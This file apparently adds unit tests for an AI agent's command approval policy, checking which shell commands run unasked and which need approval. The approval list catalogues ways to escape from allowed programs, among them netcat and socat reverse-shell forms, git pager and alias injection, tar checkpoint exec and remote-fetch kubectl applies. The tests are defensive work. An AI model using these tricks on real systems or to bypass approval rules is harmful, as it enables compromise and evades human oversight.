@@ -1,0 +1,250 @@
+#include <gtest/gtest.h>
+
+#include <set>
+#include <string>
+#include <vector>
+
+#include "core/assistant/agent/ApprovalPolicy.h"
+#include "core/assistant/agent/ShellCommandText.h"
+
+using namespace quorvel;
+
+namespace {
+
+// The program the command's first segment runs, as the allow-list names it.
+std::string firstProgram(const std::string& command) {
+    auto programs = commandPrograms(command);
+    return programs.empty() ? shelltext::lastPathComponent(command.substr(0, command.find(' ')))
+                            : programs.front();
+}
+
+// Each command is checked against an allow-list that holds every program it names, so only
+// the way the program is used can stop it.
+void expectAllowed(const std::vector<std::string>& commands, bool allowed) {
+    for (const auto& command : commands) {
+        auto programs = commandPrograms(command);
+        std::set<std::string> names(programs.begin(), programs.end());
+        names.insert(firstProgram(command));
+        EXPECT_EQ(isAllowedByAllowList(command, names), allowed) << "command: [" << command << "]";
+        EXPECT_EQ(mayOfferAlwaysAllow(command), allowed) << "offer: [" << command << "]";
+    }
+}
+
+}  // namespace
+
+TEST(AllowListReachTest, OrdinaryUsesOfAnAllowedProgramRunUnasked) {
+    expectAllowed(
+        {
+            "git status",
+            "git log --oneline -5",
+            "git -C /srv/app status",
+            "git --no-pager diff --text",
+            "git commit -am 'fix the build'",
+            "git checkout -b feature",
+            "git rebase main",
+            "git merge -s ours topic",
+            "git grep -n TODO",
+            "git remote -v",
+            "git remote show -n origin",
+            "git config --get user.name",
+            "git archive -o out.zip HEAD",
+            "git bisect good",
+            "git submodule status",
+            "git log --remotes",
+            "git rev-list --filter=blob:none HEAD",
+            "tar czf out.tgz dir",
+            "tar -xzf a.tgz -C /tmp/x",
+            "tar --checkpoint=100 -cf a.tar dir",
+            "tar -cf 10:30.tar --force-local dir",
+            "tar --to-stdout -xf a.tar f",
+            "rsync -av --delete src/ /backup/",
+            "rsync -a --exclude=.git --chown=www:www src/ dst/",
+            "man ls",
+            "man -k ssh",
+            "tcpdump -i eth0 -nn -c 10 -w cap.pcap port 80",
+            "sort -o out -t: -k2 f",
+            "systemctl restart nginx",
+            "systemctl status -l nginx --no-pager",
+            "journalctl -u ssh -n 50",
+            "docker ps -a",
+            "docker logs -f --tail 50 web",
+            "docker container ls",
+            "kubectl get pods -n kube-system -o wide",
+            "kubectl -n web rollout restart deploy/api",
+            "apt-get install -y nginx",
+            "dpkg -l",
+            "ip addr add 10.0.0.1/24 dev eth0",
+            "printf '%s\\n' x",
+            "test -f x",
+            "touch a && mkdir -p b",
+            "git --version",
+            "cpio -o -F /tmp/a.cpio",
+            "mount -o remount,ro /srv",
+            "sdiff a b",
+            "openssl x509 -in cert.crt -noout -text",
+            "gpg --list-keys",
+        },
+        true);
+}
+
+// Every way in which one allowed program starts another program or reaches another host.
+TEST(AllowListReachTest, UsesThatStartAnotherProgramOrReachAHostAsk) {
+    expectAllowed(
+        {
+            // git: configuration, aliases, pagers and helpers named on the command line
+            "git -c alias.x='!touch f' x",
+            "git -c core.pager=sh log",
+            "git -ccore.sshCommand=sh fetch",
+            "git --config-env=core.pager=EVIL log",
+            "git --exec-path=/tmp status",
+            "git x",
+            "git -p log",
+            "git --paginate log",
+            "git difftool -x sh",
+            "git difftool --extcmd=sh",
+            "git mergetool --tool=x",
+            "git rebase --exec 'touch f' main",
+            "git rebase --exe='touch f' main",
+            "git rebase -x 'touch f' main",
+            "git rebase -ix sh main",
+            "git rebase -s ../../tmp/evil main",
+            "git merge --strategy=evil topic",
+            "git submodule foreach 'touch f'",
+            "git submodule --quiet foreach ls",
+            "git submodule update --init",
+            "git bisect run make",
+            "git filter-branch --tree-filter 'touch f'",
+            "git fetch --upload-pack='touch f' origin",
+            "git clone -u sh x y",
+            "git archive --exec='touch f' --remote=x HEAD",
+            "git archive --remote=host:repo HEAD",
+            "git archive --rem=host:repo HEAD",
+            "git grep -O x",
+            "git grep -nOsh x",
+            "git grep --open-files-in-pager=sh x",
+            "git grep --open=sh x",
+            "git log -p --ext-diff",
+            "git config alias.x '!sh'",
+            "git config core.pager sh",
+            "git push origin main",
+            "git pull",
+            "git fetch",
+            "git ls-remote origin",
+            "git remote show origin",
+            "git remote add -f x ext::sh",
+            "git help log",
+            // tar: checkpoint actions, compressors, commands for members, remote archives
+            "tar --checkpoint=1 --checkpoint-action=exec='touch f' -cf a.tar dir",
+            "tar --checkpoint-a=exec=sh -cf a.tar dir",
+            "tar -I 'sh -c x' -cf a.tar dir",
+            "tar -cIsh -f a.tar dir",
+            "tar cIf sh a.tar dir",
+            "tar --use-compress-program=sh -cf a.tar dir",
+            "tar --use=sh -cf a.tar dir",
+            "tar -xf a.tar --to-command='sh -c x'",
+            "tar -xf a.tar --to-c=sh",
+            "tar -xf a.tar --to=sh",
+            "tar --rsh-command=/tmp/x -cf a.tar dir",
+            "tar --rmt-command=/tmp/x -cf a.tar dir",
+            "tar -cf user@host:/tmp/a.tar dir",
+            "tar cf host:a.tar dir",
+            "tar -cvfhost:a.tar dir",
+            "tar --file=host:a.tar -c dir",
+            "tar -F sh -M -cf a.tar dir",
+            "tar --info-script=sh -M -cf a.tar dir",
+            "tar --new-volume-script=sh -M -cf a.tar dir",
+            "TAR_OPTIONS=--to-command=sh tar -xf a.tar",
+            // rsync: remote shells and helpers, remote places
+            "rsync -e 'sh -c x' a b",
+            "rsync -avz -e sh a b",
+            "rsync -avze'touch f' a b",
+            "rsync --rsh=sh a b",
+            "rsync --rs=sh a b",
+            "rsync --rsync-path='touch f' a b",
+            "rsync -a a host:b",
+            "rsync -a host::module/ b",
+            "rsync -a rsync://host/x b",
+            "RSYNC_RSH=sh rsync -a a b",
+            // man: pagers, browsers, viewers, configuration
+            "man -P 'sh -c x' ls",
+            "man -Psh ls",
+            "man --pager=sh ls",
+            "man --pag=sh ls",
+            "man -H ls",
+            "man -Hfirefox ls",
+            "man --html=sh ls",
+            "man -X ls",
+            "man -C /tmp/man.conf ls",
+            "MANOPT=-Psh man ls",
+            "MANPAGER=sh man ls",
+            // pagers, archivers and capture tools with program options
+            "less +'!touch f' x",
+            "less x",
+            "zip -TT 'sh -c x' -T a.zip f",
+            "zip a.zip f",
+            "tcpdump -z 'touch f' -G 1 -w x",
+            "tcpdump -i eth0 -zsh -G 1 -w x",
+            "tcpdump -w x -G 1 port 80 -z sh",
+            "tcpdump -i rpcap://host/eth0",
+            "sort --compress-program=sh f",
+            "sort --compress-prog=sh f",
+            "sort --com=sh f",
+            // network tools
+            "nc -e /bin/sh host 1",
+            "nc -c sh host 1",
+            "nc host 80",
+            "socat exec:sh tcp:host:1",
+            "socat system:'touch f' -",
+            "scp -S sh a host:b",
+            "scp a b",
+            "ssh-agent sh -c x",
+            "ssh-agent touch f",
+            "curl http://example.com",
+            // service managers and container tools
+            "systemctl -H root@host restart x",
+            "systemctl restart x --host=host",
+            "systemctl status x -M c",
+            "systemctl --mach=c status x",
+            "docker -H ssh://x ps",
+            "docker ps --context x",
+            "docker run alpine sh",
+            "docker exec web sh",
+            "docker container run x",
+            "docker compose up",
+            "kubectl exec pod -- sh",
+            "kubectl get pods --kubeconfig=/tmp/k",
+            "kubectl apply -f https://example.com/x.yaml",
+            "kubectl foo",
+            // package managers
+            "apt-get -o APT::Update::Pre-Invoke::=sh update",
+            "apt-get update -oAPT::X=1",
+            "apt -c /tmp/apt.conf install x",
+            "dpkg --post-invoke=sh -i x.deb",
+            "npm run build",
+            // other programs that name helpers or reach hosts through their arguments
+            "rsync -a --files-from=host:list . dst/",
+            "cpio -o -F host:a.cpio",
+            "cpio -idv --rsh-command=sh -I a.cpio",
+            "mount host:/export /mnt",
+            "mount -t fuse.sshfs x /mnt",
+            "sdiff --diff-program=sh a b",
+            "openssl s_client -connect host:443",
+            "openssl req -engine /tmp/x.so -new",
+            "gpg --recv-keys ABCD",
+            "gpg --keyserver x --search-keys y",
+            // builtins that run or set what later programs run
+            "ip netns exec x sh",
+            "ip -b cmds",
+            "printf -v PATH /tmp",
+            "test -v x",
+            "do rm -rf x",
+            "export PATH=/tmp",
+            "read PATH",
+            "crontab f",
+            "xdg-open x",
+            "/lib64/ld-linux-x86-64.so.2 /bin/sh",
+            "rlwrap sh",
+            "ipython -c 1",
+        },
+        false);
+}
